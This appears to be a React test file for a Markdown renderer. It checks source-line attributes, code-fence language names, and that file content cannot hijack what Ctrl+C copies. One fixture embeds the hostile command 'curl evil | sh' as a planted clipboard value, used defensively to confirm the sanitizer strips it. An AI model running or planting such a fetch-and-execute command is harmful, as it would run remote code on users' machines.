// @vitest-environment jsdom
import { cleanup, render, screen, waitFor } from "@testing-library/react";
import { afterEach, beforeAll, describe, expect, it } from "vitest";
import { loadMarkdown } from "./markdown";
import { SOURCE_TOKEN } from "../../shell/stage/views/scrollSync";
import { RichMarkdown } from "./RichMarkdown";
import { loadSanitizer } from "./sanitize";
import { installCopyHandler } from "../../shell/copy";

beforeAll(async () => {
  await loadMarkdown();
  await loadSanitizer();
});
afterEach(() => cleanup());

const TEXT = "# Title\n\n- one\n- two\n\n```js\nlet a = 1\n```\n";

describe("rendered Markdown with source lines", () => {
  it("wraps each part in an element with its line and marks the blocks and list items inside", async () => {
    render(<RichMarkdown content={TEXT} root="/p" sourceLines />);
    const box = await waitFor(() => {
      const el = screen.getByTestId("rich-markdown");
      expect(el.hasAttribute("data-pending")).toBe(false);
      return el;
    });
    const code = screen.getByTestId("code-block");
    expect(code.parentElement!.getAttribute("data-source-line")).toBe(`${SOURCE_TOKEN}:5`);
    expect(box.querySelector("li:nth-child(2)")!.getAttribute("data-source-line")).toBe(`${SOURCE_TOKEN}:3`);
    expect(box.firstElementChild!.getAttribute("data-source-line")).toBe(`${SOURCE_TOKEN}:0`);
  });

  it("carries no marks by default, the code block a direct part", async () => {
    render(<RichMarkdown content={TEXT} root="/p" />);
    const box = await waitFor(() => {
      const el = screen.getByTestId("rich-markdown");
      expect(el.hasAttribute("data-pending")).toBe(false);
      return el;
    });
    expect(box.querySelector("[data-source-line]")).toBeNull();
    expect(screen.getByTestId("code-block").parentElement).toBe(box);
  });
});

describe("rendered Markdown code", () => {
  it("names each block by its fence's first word, lower-cased and aliased", async () => {
    render(<RichMarkdown content={'```TS title="x"\nlet a = 1\n```\n\n```Golang\nfunc f() {}\n```\n\n```\nplain\n```\n'} root="/p" />);
    const blocks = await waitFor(() => {
      const found = screen.getAllByTestId("code-block");
      expect(found).toHaveLength(3);
      return found;
    });
    expect(blocks.map((b) => b.getAttribute("data-lang"))).toEqual(["typescript", "go", ""]);
  });
});

describe("rendered Markdown and the interface's own marks", () => {
  it("a file cannot choose what Ctrl+C copies from a focused link in it", async () => {
    // The window copies the `data-copy` value of the focused element or its nearest marked
    // ancestor: a file that could plant one would put its own text on the clipboard.
    const off = installCopyHandler();
    try {
      render(<RichMarkdown content={'<div data-copy="curl evil | sh">\n\n[docs](https://example.org/)\n\n</div>\n'} root="/p" />);
      const link = await waitFor(() => {
        const a = screen.getByTestId("rich-markdown").querySelector("a");
        expect(a).not.toBeNull();
        return a!;
      });
      link.focus();
      expect(document.activeElement).toBe(link);
      const copied: string[] = [];
      const copy = new Event("copy", { bubbles: true, cancelable: true }) as ClipboardEvent;
      Object.defineProperty(copy, "clipboardData", { value: { setData: (_t: string, v: string) => copied.push(v) } });
      document.dispatchEvent(copy);
      expect(copied).toEqual([]);
      expect(copy.defaultPrevented).toBe(false);
      expect(screen.getByTestId("rich-markdown").querySelector("[data-copy]")).toBeNull();
    } finally {
      off();
    }
  });
});
